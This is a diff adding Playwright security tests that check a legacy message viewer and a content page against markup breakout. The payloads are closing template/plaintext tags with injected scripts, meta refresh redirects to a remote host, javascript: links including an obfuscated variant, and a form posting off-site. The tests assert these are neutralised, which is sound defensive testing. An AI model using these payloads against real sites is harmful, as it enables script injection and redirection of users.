@@ -132,13 +132,105 @@ test('the hostile corpus through the viewer runs nothing and loads nothing remot
   expect(dialogs).toEqual([]);
 });
 
+/** Messages that try to end the holder the native side writes them into, or to leave by a link. */
+const BREAKOUTS = [
+  'a</template><meta http-equiv="refresh" content="0;url=https://remote.example/r">',
+  '</template><img src="https://remote.example/p.png">',
+  '</template><script>window.__viewerHit = 1</script>',
+  '</plaintext></body><script>window.__viewerHit = 2</script><meta http-equiv="refresh" content="0;url=https://remote.example/p">',
+];
+
+for (const bypassCSP of [false, true]) {
+  test.describe(`the legacy viewer with the policy ${bypassCSP ? 'bypassed' : 'on'}`, () => {
+    test.use({ bypassCSP });
+
+    test('a message that ends its holder runs nothing, loads nothing and stays in place', async ({
+      page,
+      baseURL,
+      violations,
+    }) => {
+      violations.allow(INERT_PARSE_REFUSALS);
+      const seen = await offSiteRequests(page, baseURL!);
+      await page.goto('/demo/native/legacy-viewer.html');
+      for (const message of BREAKOUTS) {
+        const frame = await loadMessage(page, message);
+        await page.waitForTimeout(300);
+        expect({ message, url: frame.url(), seen: [...seen] }).toEqual({
+          message,
+          url: 'about:srcdoc',
+          seen: [],
+        });
+        expect(
+          await frame.evaluate(() => (window as { __viewerHit?: number }).__viewerHit ?? null),
+        ).toBeNull();
+        expect(await frame.locator('body :is(script, meta, plaintext, template)').count()).toBe(0);
+      }
+      // the last message's markup went, none of it shows as text
+      await expect(page.frameLocator('#viewer-webview').locator('body')).toHaveText('');
+    });
+
+    test('links to script addresses keep their text and lose their target', async ({ page }) => {
+      await page.goto('/demo/native/legacy-viewer.html');
+      const frame = await loadMessage(
+        page,
+        '<a href="javascript:window.__viewerHit=1">one</a> <a href="%01java%03script:window.__viewerHit=2">two</a> <a href="https://news.example/s">three</a>',
+      );
+      expect(await frame.locator('a').evaluateAll((all) => all.map((a) => a.getAttribute('href')))).toEqual([
+        null,
+        null,
+        'wlink:https://news.example/s',
+      ]);
+      await frame.locator('a', { hasText: 'one' }).click();
+      await frame.locator('a', { hasText: 'two' }).click();
+      await frame.locator('a', { hasText: 'three' }).click();
+      await expect(page.locator('#viewer-taps li')).toHaveText(['wlink:https://news.example/s']);
+      expect(await frame.evaluate(() => (window as { __viewerHit?: number }).__viewerHit ?? null)).toBeNull();
+    });
+  });
+}
+
 test('the plain content page holds the placeholder, no script, and a policy that runs none', async ({
   request,
 }) => {
   const text = await (await request.get('/html_text/content.html')).text();
   expect(text).toContain('__CONTENT__');
   expect(text).not.toMatch(/<script/i);
-  expect(text).toContain(`content="script-src 'none'; object-src 'none'; base-uri 'none'"`);
+  expect(text).toContain(
+    `content="script-src 'none'; object-src 'none'; base-uri 'none'; form-action 'none'"`,
+  );
+});
+
+test('the plain content page as the native side fills it: a form in the content posts nowhere', async ({
+  page,
+  baseURL,
+  violations,
+}) => {
+  violations.allow(/^form-action /);
+  const seen = await offSiteRequests(page, baseURL!);
+  const posts: string[] = [];
+  page.on('request', (r) => r.method() === 'POST' && posts.push(r.url()));
+  const pageText = await (await page.request.get('/html_text/content.html')).text();
+  const content =
+    '<p>Quarterly <b>notes</b></p><form action="https://remote.example/post" method="post">' +
+    '<input name="q" value="typed"><button id="send">Send</button></form>' +
+    '<form action="/transport" method="post"><button id="send-home">Send home</button></form>';
+  // the native side puts the content in place of the placeholder and shows the page
+  const filled = `${baseURL}/html_text/content.html?filled`;
+  await page.route(
+    (url) => url.href === filled,
+    (route) =>
+      route.fulfill({ contentType: 'text/html', body: pageText.replace('__CONTENT__', () => content) }),
+  );
+  await page.goto(filled, { timeout: 10_000 });
+  await expect(page.locator('p b')).toHaveText('notes');
+  // the user presses each; a refused submission leaves a navigation pending that locators would wait on
+  for (const [i, id] of ['send', 'send-home'].entries()) {
+    await page.evaluate((button) => document.getElementById(button)!.click(), id);
+    await expect.poll(() => violations.seen.filter((v) => v.directive === 'form-action').length).toBe(i + 1);
+  }
+  await page.waitForTimeout(300);
+  expect(page.url()).toBe(filled);
+  expect({ posts, seen }).toEqual({ posts: [], seen: [] });
 });
 
 test('the simulated screens of the viewer, the story and the chart fit a phone', async ({ page }) => {
